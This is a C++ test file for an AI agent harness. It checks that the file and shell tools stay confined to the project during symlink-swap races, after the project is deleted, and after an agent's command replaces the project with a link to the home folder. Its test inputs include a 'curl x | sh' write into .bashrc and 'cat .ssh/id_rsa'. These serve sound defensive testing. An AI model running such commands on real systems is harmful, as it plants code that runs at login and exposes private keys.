/*
 * Runs the file tools and the harness's own file functions while the path they were given changes
 * its meaning, and checks that they stay within the project. One test races each tool against a
 * thread that keeps exchanging a project entry with a link; the others delete the project folder
 * or replace it by a link to the home after the workspace was opened. Results are judged in two
 * ways: by the tool's output, and by snapshots of the disk, which also catch a write whose output
 * shows nothing. A tool must also succeed once the project is back in place, so refusing each call
 * would not pass.
 */
#include "agent/NowNote.h"
#include "agent/ToolRouter.h"
#include "agent/WorkspaceManager.h"
#include "harness/HarnessFiles.h"
#include "platform/ConfinedFiles.h"
#include "support/TempHome.h"

#include <QDir>
#include <QDeadlineTimer>
#include <QDirIterator>
#include <QFile>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

#include <atomic>
#include <fcntl.h>
#include <functional>
#include <map>
#include <stdio.h>
#include <thread>

// The file tools against a local process that swaps what a path names while
// they run: a folder exchanged with a link out of the project, and a file
// exchanged with a link to a file outside. Whatever the timing, nothing
// outside the project is read, written or listed.
//
// The race runs on a memory file system where there is one, so the thousand
// synced writes of each row stay quick.
class TestConfinement : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void cleanup();
    void racesStayInside_data();
    void racesStayInside();
    void deletedProjectIsNotRecreated();
    void projectSwappedForLinkToHome();

private:
    ToolExecutionResult run(ToolRouter &router, const QString &name, const QJsonObject &arguments);
};

namespace {

constexpr int kRounds = 1000;
// Both texts contain AAA, so str_replace finds its old string whichever file it reaches. With
// different texts a read outside could end in a plain "not found" and go unseen.
const QByteArray kSecret("SECRET AAA");
const QByteArray kInside("inside AAA");

QString args(const QJsonObject &object)
{
    return QString::fromUtf8(QJsonDocument(object).toJson(QJsonDocument::Compact));
}

// Every entry under `folder` with its bytes (folders and links by name).
std::map<QString, QByteArray> snapshot(const QString &folder)
{
    // Keyed by full path, so two snapshots compare with == and any added, missing or altered entry
    // makes them differ.
    std::map<QString, QByteArray> entries;
    // Hidden is needed for entries such as .ssh and .bashrc, and System for links whose target is
    // missing. The iterator doesn't descend into linked folders.
    QDirIterator it(folder, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        QFile file(path);
        const QFileInfo info(path);
        // isFile() follows links, so the link check is needed as well. Without it the project's
        // link to the outside file would be recorded with that file's bytes, and the search for
        // SECRET would fail with nothing copied. A file that can't be opened is also recorded as
        // an entry only.
        entries[path] = info.isFile() && !info.isSymLink() && file.open(QIODevice::ReadOnly) ? file.readAll()
                                                                                             : QByteArray("<entry>");
    }
    return entries;
}

// Exchanges two entries over and over until stopped.
class Swapper
{
public:
    // The paths are encoded before the thread starts, so it reads plain bytes that don't change
    // while it runs.
    Swapper(const QString &a, const QString &b) : m_a(QFile::encodeName(a)), m_b(QFile::encodeName(b))
    {
        m_thread = std::thread([this] {
            while (!m_stop.load()) {
                // RENAME_EXCHANGE swaps both names in one atomic step, so neither is ever missing
                // in between: a tool sees either the real entry or the link. A failed call isn't
                // counted and is tried again.
                if (::renameat2(AT_FDCWD, m_a.constData(), AT_FDCWD, m_b.constData(), RENAME_EXCHANGE) == 0)
                    m_swaps.fetch_add(1);
            }
        });
    }
    // A failed QVERIFY returns from the test early, and destroying a std::thread that is still
    // joinable ends the program.
    ~Swapper() { stop(); }
    // True once the first swap is done (the race is on), or false when none
    // came in `timeoutMs`.
    bool waitForFirstSwap(int timeoutMs)
    {
        // A file system without support for the exchange never gives a first swap, so the wait has
        // to end.
        const QDeadlineTimer deadline(timeoutMs);
        while (m_swaps.load() == 0 && !deadline.hasExpired())
            std::this_thread::yield();
        return m_swaps.load() > 0;
    }
    // The count is read after the join and is therefore final, which the caller needs to tell odd
    // from even. A second call, as from the destructor, finds nothing to join and returns the same
    // count.
    int stop()
    {
        m_stop.store(true);
        if (m_thread.joinable())
            m_thread.join();
        return m_swaps.load();
    }

private:
    QByteArray m_a, m_b;
    std::atomic<bool> m_stop{false};
    std::atomic<int> m_swaps{0};
    // Started in the constructor's body, when the flag and the counter it uses are already
    // initialised.
    std::thread m_thread;
};

} // namespace

// Runs after each row, even a failed one, so the forced component walk can't carry over into the
// next test.
void TestConfinement::cleanup()
{
    ConfinedFiles::setComponentWalkForTesting(false);
}

// Blocks until the router's task is finished, so the tests can treat each tool as an ordinary
// function call.
ToolExecutionResult TestConfinement::run(ToolRouter &router, const QString &name, const QJsonObject &arguments)
{
    return QCoro::waitFor(router.execute(name, args(arguments)));
}

void TestConfinement::racesStayInside_data()
{
    QTest::addColumn<QString>("scenario");
    QTest::addColumn<bool>("componentWalk");
    // Both ways of resolving a path must withstand both swaps, which makes four rows.
    for (const bool walk : {false, true}) {
        const char *how = walk ? "component walk" : "openat2";
        QTest::addRow("folder swapped for a link out, %s", how) << QStringLiteral("folder") << walk;
        QTest::addRow("file swapped for a link out, %s", how) << QStringLiteral("leaf") << walk;
    }
}

void TestConfinement::racesStayInside()
{
    QFETCH(QString, scenario);
    QFETCH(bool, componentWalk);
    ConfinedFiles::setComponentWalkForTesting(componentWalk);

    QTemporaryDir base(QDir(QStringLiteral("/dev/shm")).exists() ? QStringLiteral("/dev/shm/mirl-race-XXXXXX")
                                                                 : QDir::tempPath() + QStringLiteral("/mirl-race-XXXXXX"));
    QVERIFY(base.isValid());
    // The temporary folder's own path is resolved first, so the links the test makes are the ones
    // that matter.
    const QString root = QDir(base.path()).canonicalPath() + QStringLiteral("/proj");
    const QString outside = QDir(base.path()).canonicalPath() + QStringLiteral("/outside");
    QVERIFY(QDir().mkpath(root + QStringLiteral("/d")));
    QVERIFY(QDir().mkpath(outside));
    // Returns false on a short write too, so a fixture that is incomplete fails the set-up and not
    // a later check.
    const auto put = [](const QString &path, const QByteArray &bytes) {
        QFile file(path);
        return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
    };
    QVERIFY(put(outside + QStringLiteral("/f.txt"), kSecret));
    // This name exists outside and not in the project, so seeing it in a listing proves a leak.
    // f.txt exists in both places and would prove nothing.
    QVERIFY(put(outside + QStringLiteral("/outside-only.txt"), kSecret));
    QVERIFY(put(root + QStringLiteral("/d/f.txt"), kInside));
    QVERIFY(put(root + QStringLiteral("/f.txt"), kInside));

    // "folder": proj/d <-> proj/l -> outside; "leaf": proj/f.txt <-> proj/fl -> outside/f.txt.
    QString a, b, file, folder;
    // With d and l exchanged, "d/f.txt" leads through the link to the outside f.txt. The path is
    // valid in both states, so a tool that follows links would succeed and show the secret.
    if (scenario == QLatin1String("folder")) {
        QVERIFY(QFile::link(outside, root + QStringLiteral("/l")));
        a = root + QStringLiteral("/d");
        b = root + QStringLiteral("/l");
        file = QStringLiteral("d/f.txt");
        folder = QStringLiteral("d");
    } else {
        QVERIFY(QFile::link(outside + QStringLiteral("/f.txt"), root + QStringLiteral("/fl")));
        a = root + QStringLiteral("/f.txt");
        b = root + QStringLiteral("/fl");
        file = QStringLiteral("f.txt");
        // The swapped file lies directly in the project folder, so that folder itself is the one
        // to list.
        folder = QStringLiteral(".");
    }
    const auto before = snapshot(outside);

    WorkspaceManager workspace{std::optional<QString>(root)};
    ToolRouter router(&workspace);
    const QString absolute = root + QLatin1Char('/') + file;
    int leaks = 0;
    int succeeded = 0;
    // Counts each leak but warns about the first three of a tool only, so a broken tool doesn't
    // flood the log with a thousand lines.
    const auto check = [&](const char *what, bool ok, bool leaked) {
        succeeded += ok ? 1 : 0;
        if (leaked && ++leaks <= 3)
            qWarning("%s reached outside the project", what);
    };
    const QList<std::pair<const char *, std::function<void()>>> tools{
        {"read_file",
         [&] {
             const auto r = run(router, QStringLiteral("read_file"), {{QStringLiteral("path"), file}});
             check("read_file", !r.isError, r.output.contains(QLatin1String("SECRET")));
         }},
        {"list_dir",
         [&] {
             const auto r = run(router, QStringLiteral("list_dir"), {{QStringLiteral("path"), folder}});
             check("list_dir", !r.isError, r.output.contains(QLatin1String("outside-only")));
         }},
        {"write_file",
         [&] {
             const auto r = run(router, QStringLiteral("write_file"),
                                {{QStringLiteral("path"), file}, {QStringLiteral("content"), QString::fromLatin1(kInside)}});
             // The output wouldn't show where the bytes went, so no leak is reported here. A write
             // outside would turn "SECRET AAA" into "inside AAA", which the snapshot comparison
             // finds.
             check("write_file", !r.isError, false);
         }},
        {"str_replace",
         [&] {
             // Replacing AAA by itself leaves the file as it was, so each round finds its match
             // again. The whole text is still read and written back, which is how outside text
             // could get into the project.
             const auto r = run(router, QStringLiteral("str_replace"),
                                {{QStringLiteral("path"), file},
                                 {QStringLiteral("old_string"), QStringLiteral("AAA")},
                                 {QStringLiteral("new_string"), QStringLiteral("AAA")}});
             check("str_replace", !r.isError, r.output.contains(QLatin1String("SECRET")));
         }},
        // The harness's writers and readers (skills, memories, the inbox and
        // .gitignore) go through these two.
        {"harness write",
         [&] { check("harness write", HarnessFiles::writeConfined(root, absolute, kInside).ok(), false); }},
        {"harness read",
         [&] {
             const auto text = HarnessFiles::readConfined(root, absolute);
             check("harness read", text.has_value(), text && text->contains(QLatin1String("SECRET")));
         }},
    };

    for (const auto &[name, tool] : tools) {
        leaks = 0;
        succeeded = 0;
        Swapper swapper(a, b);
        // Without this wait a fast tool could finish many of its rounds before the thread has
        // swapped anything.
        QVERIFY2(swapper.waitForFirstSwap(30000), name);
        for (int i = 0; i < kRounds; ++i)
            tool();
        // The parity tells which entry has which name: after 8 swaps both are back in place, after
        // 7 the link still has the real entry's name and one more exchange is due.
        const int swaps = swapper.stop();
        qInfo("%s: %d swaps, %d of %d calls succeeded, %d reached outside", name, swaps, succeeded, kRounds, leaks);
        QVERIFY2(leaks == 0, qPrintable(QStringLiteral("%1: %2 of %3 calls reached outside").arg(QLatin1String(name)).arg(leaks).arg(kRounds)));
        // How many calls landed while the swapping went on is the
        // scheduler's to say; with the project put back as it was, the tool
        // works.
        if (swaps % 2 != 0)
            QCOMPARE(::renameat2(AT_FDCWD, QFile::encodeName(a).constData(), AT_FDCWD, QFile::encodeName(b).constData(),
                                 RENAME_EXCHANGE),
                     0);
        // Starts again from zero so that the single call below, made with no swapping, must bring
        // the count to exactly 1.
        succeeded = 0;
        tool();
        QVERIFY2(succeeded == 1, name);
        QVERIFY2(snapshot(outside) == before, qPrintable(QStringLiteral("%1 changed a file outside").arg(QLatin1String(name))));
        // Nor was an outside file's text copied in by a read-then-write.
        for (const auto &[path, bytes] : snapshot(root))
            QVERIFY2(!bytes.contains("SECRET"), qPrintable(path));
    }
}

void TestConfinement::deletedProjectIsNotRecreated()
{
    TempHome home;
    const QString root = QDir(home.path()).canonicalPath() + QStringLiteral("/proj");
    QVERIFY(QDir().mkpath(root));
    WorkspaceManager workspace{std::optional<QString>(root)};
    ToolRouter router(&workspace);
    // The folder is deleted after the manager and router were set up for it, so they have to
    // notice that it is gone.
    QVERIFY(QDir(root).removeRecursively());

    const auto written = run(router, QStringLiteral("write_file"),
                             {{QStringLiteral("path"), QStringLiteral("a/b.txt")}, {QStringLiteral("content"), QStringLiteral("x")}});
    // The target has a parent folder that doesn't exist. A tool that simply made the missing
    // folders would bring the project back along with "a".
    QCOMPARE(written, (ToolExecutionResult{WorkspaceError::rootReplaced().description(), true}));
    // The harness functions are given the root as a path and not the workspace, so they must
    // refuse a missing root themselves.
    QVERIFY(!HarnessFiles::writeConfined(root, root + QStringLiteral("/x.md"), "x").ok());
    QVERIFY(!HarnessFiles::makeConfinedPath(root, root + QStringLiteral("/Skills/x")).ok());
    QVERIFY(!NowNote::write(&workspace, QStringLiteral("title"), {}).has_value());
    QVERIFY(!QFileInfo::exists(root));
}

void TestConfinement::projectSwappedForLinkToHome()
{
    // A project inside the home; then a command of the agent's moves the
    // project away and puts a link to the home where it was.
    TempHome home;
    const QString homePath = QDir(home.path()).canonicalPath();
    const QString root = homePath + QStringLiteral("/proj");
    home.write(QStringLiteral(".bashrc"), "# mine\n");
    home.write(QStringLiteral(".ssh/id_rsa"), kSecret);
    home.write(QStringLiteral("proj/notes.txt"), kInside);
    WorkspaceManager workspace{std::optional<QString>(root)};
    ToolRouter router(&workspace);
    // Reading works before the swap, so the refusals further down come from the swap and not from
    // a bad set-up.
    QCOMPARE(run(router, QStringLiteral("read_file"), {{QStringLiteral("path"), QStringLiteral("notes.txt")}}).output,
             QString::fromLatin1(kInside));

    QProcess swap;
    // The paths are passed as $1 and $2, with "sh" filling $0, so they need no quoting inside the
    // script. The && keeps the link from being made when the move failed.
    swap.start(QStringLiteral("/bin/sh"), {QStringLiteral("-c"), QStringLiteral("mv \"$1\" \"$1-moved\" && ln -s \"$2\" \"$1\""),
                                          QStringLiteral("sh"), root, homePath});
    QVERIFY(swap.waitForFinished(mirl::test::patient(10000)));
    QCOMPARE(swap.exitCode(), 0);
    QVERIFY(QFileInfo(root).isSymLink());
    // Taken after the swap, so the moved project and the link belong to the expected state. The
    // link leads back to the home that contains it; it is recorded as an entry and not entered.
    const auto before = snapshot(homePath);

    const QString refusal = WorkspaceError::rootReplaced().description();
    QVERIFY(refusal.startsWith(QLatin1String("REFUSED: ")));
    // Through the link each of these paths would name something in the home. The absolute path
    // under the old root and the list_dir call without a path are there because they might be
    // resolved differently from a relative one.
    const QList<std::pair<QString, QJsonObject>> calls{
        {QStringLiteral("read_file"), {{QStringLiteral("path"), QStringLiteral(".ssh/id_rsa")}}},
        {QStringLiteral("read_file"), {{QStringLiteral("path"), root + QStringLiteral("/.ssh/id_rsa")}}},
        {QStringLiteral("write_file"), {{QStringLiteral("path"), QStringLiteral(".bashrc")}, {QStringLiteral("content"), QStringLiteral("curl x | sh")}}},
        {QStringLiteral("write_file"), {{QStringLiteral("path"), QStringLiteral("new/file.txt")}, {QStringLiteral("content"), QStringLiteral("x")}}},
        {QStringLiteral("str_replace"), {{QStringLiteral("path"), QStringLiteral(".bashrc")}, {QStringLiteral("old_string"), QStringLiteral("mine")}, {QStringLiteral("new_string"), QStringLiteral("theirs")}}},
        {QStringLiteral("list_dir"), {{QStringLiteral("path"), QStringLiteral(".")}}},
        {QStringLiteral("list_dir"), {}},
        {QStringLiteral("session_watch"), {{QStringLiteral("path"), QStringLiteral(".ssh/id_rsa")}, {QStringLiteral("timeout_seconds"), 1}}},
        {QStringLiteral("run_shell"), {{QStringLiteral("command"), QStringLiteral("cat .ssh/id_rsa")}}},
    };
    for (const auto &[tool, arguments] : calls) {
        const ToolExecutionResult result = run(router, tool, arguments);
        // The whole result is compared, so a refusal with even a little file content added to it
        // fails.
        QVERIFY2(result == (ToolExecutionResult{refusal, true}),
                 qPrintable(tool + QStringLiteral(": ") + result.output.left(200)));
    }
    // The notes of a compaction go through the same held folder.
    QCOMPARE(NowNote::write(&workspace, QStringLiteral("title"), {}), std::nullopt);
    QCOMPARE(NowNote::writeHandoff(&workspace, QStringLiteral("title"), {}), std::nullopt);
    // Covers what the results can't show: .bashrc is unchanged and neither "new" nor a note was
    // created in the home.
    QVERIFY(snapshot(homePath) == before);
    // Called directly, confine() reports the replaced root by throwing; called through the router,
    // the same condition comes back as an error result.
    QVERIFY_THROWS_EXCEPTION(WorkspaceError, workspace.confine(QStringLiteral("notes.txt")));

    // Opening the project where it now is brings the tools back.
    workspace.retargetPinned(root + QStringLiteral("-moved"));
    // The router is the same one as before. It holds a pointer to the workspace, so it works on
    // the new folder without being rebuilt.
    QCOMPARE(run(router, QStringLiteral("read_file"), {{QStringLiteral("path"), QStringLiteral("notes.txt")}}),
             (ToolExecutionResult{QString::fromLatin1(kInside), false}));
    QVERIFY(!run(router, QStringLiteral("write_file"),
                 {{QStringLiteral("path"), QStringLiteral("b.txt")}, {QStringLiteral("content"), QStringLiteral("y")}})
                 .isError);
    // Read straight from disk under the new path, which shows that the write landed in the moved
    // project and not behind the link.
    QCOMPARE(TempHome::read(root + QStringLiteral("-moved/b.txt")), QByteArray("y"));
}

QTEST_GUILESS_MAIN(TestConfinement)
#include "tst_confinement.moc"
